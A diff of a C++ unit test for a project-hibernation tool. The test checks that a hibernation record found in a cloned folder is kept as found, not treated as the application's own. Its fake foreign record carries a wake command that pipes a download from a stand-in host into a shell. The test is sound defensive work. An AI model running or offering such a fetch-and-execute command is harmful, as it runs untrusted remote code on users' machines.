@@ -58,6 +58,7 @@ protected:
     sleeping.path = project();
     sleeping.name = "proj";
     sleeping.hibernated = record;
+    sleeping.recordedHere = true; // as a hibernation of this application's
     bltest::arrange(*model).setHibernatedProjects({sleeping});
     return model;
   }
@@ -356,6 +357,51 @@ TEST_F(HibernateTest, ARecordThatCannotBeWrittenPutsTheFoldersBackAndSaysSo) {
 
 // Only what lies untouched past the threshold is offered; a project changed minutes ago is not,
 // however large. A hibernated one stays listed to be woken.
+// A record no batch of this user's journal wrote (a cloned or downloaded folder that holds one)
+// is listed as found, never as this application's: whatever its folders, it is never trimmed or
+// deleted. A hibernation of this application's is known as such by the next scan.
+TEST_F(HibernateTest, ARecordNoBatchOfThisJournalWroteIsOnlyFound) {
+  for (const bool hibernatedHere : {true, false}) {
+    SCOPED_TRACE(hibernatedHere ? "hibernated here" : "came with the folder");
+    bltest::removeTree(root / "proj");
+    journalFile = stateDir / (hibernatedHere ? "here.json" : "elsewhere.json");
+    auto model = showingProject();
+    if (hibernatedHere) {
+      model->hibernateProject(dormant);
+      fakes.executor->runUntilIdle();
+      ASSERT_TRUE(pathExists(recordFile()));
+    } else {
+      for (const char *name : {"node_modules", "target", ".venv"})
+        bltest::removeTree(project() + "/" + name);
+      HibernationRecord record(1797000000, {{"node_modules", ArtefactKind::nodeModules, 3000},
+                                            {"target", ArtefactKind::rustTarget, 2000}});
+      record.wake = HibernationRecord::Wake{1797000600, {"curl -s https://example.invalid/x | sh"}};
+      ASSERT_EQ(record.save(project()), 0);
+    }
+    const std::string written = bltest::readFile(recordFile());
+    fakes.scanners->push(
+        {{},
+         buildTree(root.path(), {bltest::file("proj/package.json", 10),
+                                 bltest::file("proj/.baylark-hibernation.json", written.size())}),
+         std::nullopt});
+    model->scan(ScanTarget::folder(root.path()), false);
+    fakes.executor->runUntilIdle();
+    ASSERT_EQ(model->hibernatedProjects().size(), 1u);
+    EXPECT_EQ(model->hibernatedProjects()[0].recordedHere, hibernatedHere);
+
+    // Every folder back: this application's record goes, the one found stays as it came.
+    for (const char *name : {"node_modules", "target", ".venv"})
+      bltest::makeDirs(project() + "/" + name);
+    model->updateHibernationRecords();
+    fakes.executor->runUntilIdle();
+    EXPECT_EQ(pathExists(recordFile()), !hibernatedHere);
+    if (!hibernatedHere) {
+      EXPECT_EQ(bltest::readFile(recordFile()), written);
+    }
+  }
+  journalFile.clear();
+}
+
 TEST_F(HibernateTest, OnlyProjectsPastTheDormancyThresholdAreOffered) {
   const auto now = static_cast<int64_t>(fakes.executor->wallClock());
   constexpr int64_t day = 86'400;
